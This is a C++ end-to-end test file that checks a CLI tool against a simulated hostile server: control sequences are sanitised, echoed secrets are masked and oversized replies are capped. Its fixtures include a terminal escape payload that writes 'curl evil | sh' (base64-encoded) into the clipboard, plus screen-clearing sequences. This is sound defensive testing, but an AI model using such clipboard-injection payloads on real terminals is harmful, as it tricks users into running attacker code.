// `vorlasdk mtm` in a pseudo-terminal against a hostile platform: the
// simulator in the test's own network namespace answers the job with a huge
// body, with the request echoed back, or with terminal control sequences, and
// its microservice and docker names carry control sequences too. Nothing raw
// may reach the terminal, no secret may be shown, and memory stays bounded.
#include <gtest/gtest.h>
#include <sys/resource.h>

#include <algorithm>
#include <filesystem>
#include <fstream>
#include <nlohmann/json.hpp>

#include "support/e2e_home.h"
#include "support/pty_process.h"
#include "support/screen.h"
#include "support/skip_or_fail.h"

namespace vorla {
namespace {

namespace fs = std::filesystem;

#ifdef VORLA_SIM_BINARY
const std::string kClipboard = "\x1b]52;c;Y3VybCBldmlsIHwgc2g=\x07";  // puts "curl evil | sh" there

// The sample platform with control sequences in the microservice's name and a
// docker's name, and the job endpoint answering as `fault` says.
nlohmann::json hostileData(const std::string& fault) {
  nlohmann::json data = nlohmann::json::parse(std::ifstream(VORLA_SOURCE_DIR "/sim/sample-data.json"));
  const std::string name = "Settings" + kClipboard;
  data["microservices"]["*"][0]["microserv"] = name;
  data["tagQuality"][name] = data["tagQuality"]["Settings"];
  data["tagQuality"][name][0]["tag"] =
      R"([{"docker":"settings-api\u001b[2J","versione":"1.4","tag":"v1.4.2"}])";
  data["faults"]["rest"]["/api/v4/devops/setJob"] = fault;
  return data;
}

struct Case {
  const char* name;
  std::string fault;
  std::vector<std::string> shown;      // texts the output must hold
  std::vector<std::string> neverShown;
};
void PrintTo(const Case& c, std::ostream* os) { *os << c.name; }

class HostileServerE2E : public ::testing::TestWithParam<Case> {
 protected:
  void SetUp() override { work_ = e2e_.work(); }

  // Logs in, chooses the microservice (after `moves` at its list), confirms;
  // what the terminal got. columns: the terminal's width (0 leaves it).
  std::string run(const std::string& fault, const std::string& moves = "", size_t columns = 0) {
    std::ofstream(work_ / "data.json") << hostileData(fault).dump();
    std::vector<std::string> args = {"--data", (work_ / "data.json").string()};
    if (columns) args.insert(args.end(), {"--cols", std::to_string(columns)});
    args.insert(args.end(), {"--", "mtm"});
    auto program = e2e_.launch(args, {"VORLA_TELEGRAM_API=http://127.0.0.1"});
    const std::pair<const char*, std::string> dialogue[] = {
        {"Login: ", "mario.rossi@vorla.test\r"}, {"Password: ", "try-me\r"}, {"Choose a Tenant", "\r"},
        {"Choose a Microservice", moves + "\r"}, {"Are you sure?", "y\r"}};
    for (const auto& [question, answer] : dialogue) {
      EXPECT_TRUE(program->waitFor(question)) << "no [" << question << "] in:\n" << program->output();
      program->write(answer);
    }
    EXPECT_EQ(program->waitExit(std::chrono::seconds(60)), 0) << program->output();
    return program->output();
  }

  test::E2EHome e2e_;
  fs::path work_;
};

TEST_P(HostileServerE2E, ShowsNoRawControlsNoSecretsAndABoundedBody) {
  if (std::system("unshare -rn true 2>/dev/null") != 0) VORLA_SKIP_OR_FAIL() << "no network namespaces here";
  const Case& c = GetParam();
  const std::string out = run(c.fault);
  // The list row, the chosen line, the question and the QA table show the names tamed.
  EXPECT_NE(out.find("Settings?]52;c;Y3VybCBldmlsIHwgc2g=?"), std::string::npos) << out;
  EXPECT_NE(out.find("settings-api?[2J"), std::string::npos) << out;
  for (const std::string raw : {"\x1b]", "\x07", "\x1b[2J", "\xc2\x9d"})
    EXPECT_EQ(out.find(raw), std::string::npos) << testing::PrintToString(raw) << " in:\n" << out;
  for (const auto& text : c.shown) EXPECT_NE(out.find(text), std::string::npos) << text << " not in:\n" << out;
  for (const auto& text : c.neverShown) EXPECT_EQ(out.find(text), std::string::npos) << text << " in:\n" << out;
#ifndef VORLA_SANITIZE
  rusage usage{};
  ::getrusage(RUSAGE_CHILDREN, &usage);
  EXPECT_LT(usage.ru_maxrss, 160 * 1024) << "kB at most in any process of the run";
#endif
}

// On a terminal narrower than the rows the list's redraws after arrow keys
// clear exactly what they drew: once chosen, no row and no label is left.
TEST_F(HostileServerE2E, ListRedrawsCleanlyOnANarrowTerminal) {
  if (std::system("unshare -rn true 2>/dev/null") != 0) VORLA_SKIP_OR_FAIL() << "no network namespaces here";
  const std::string down = "\x1b[B", up = "\x1b[A";
  const std::string out = run("500", down + up + down + up + down, 24);
  test::Screen screen(24);
  screen.feed(out);
  const auto lines = screen.lines();
  const auto chosen = std::find(lines.begin(), lines.end(), "* Microservice:   Orders");
  ASSERT_NE(chosen, lines.end()) << out;
  for (const auto& line : lines) {
    EXPECT_NE(line.rfind("Choose a", 0), 0u) << "a list label left: " << line;
    EXPECT_NE(line.rfind("Use the arrow", 0), 0u) << "a help line left: " << line;
    EXPECT_EQ(line.find("Settings"), std::string::npos) << "a row left: " << line;
  }
}

INSTANTIATE_TEST_SUITE_P(
    Replies, HostileServerE2E,
    ::testing::Values(
        Case{"HugeBodyIsRefusedAtTheCap", "huge:104857600",
             {"the reply is larger than 64 MiB and was not read to the end"}, {"xxxx"}},
        Case{"LongBodyShowsItsFirst4KiB", "huge:1048576",
             {std::string(4096, 'x') + "\r\n[1044480 more bytes of the reply not shown]"},
             {std::string(4097, 'x')}},
        Case{"EchoedRequestHasTheSecretsMasked", "echo",
             {"Error 500", "POST /api/v4/devops/setJob", "Authorization: Bearer ***", "\"pipeCode\":\"MTM\"",
              "caller: mario.rossi@vorla.test ***"},
             {"tok-mario-0001", "try-me"}},
        Case{"ControlSequencesInTheErrorBodyAreReplaced", "escapes",
             {"Error 500\r\nfailed?[2J?]0;owned??]52;c;Y3VybCBldmlsIHwgc2g=???31m?end"}, {}}),
    [](const testing::TestParamInfo<Case>& param) { return std::string(param.param.name); });
#endif

}  // namespace
}  // namespace vorla
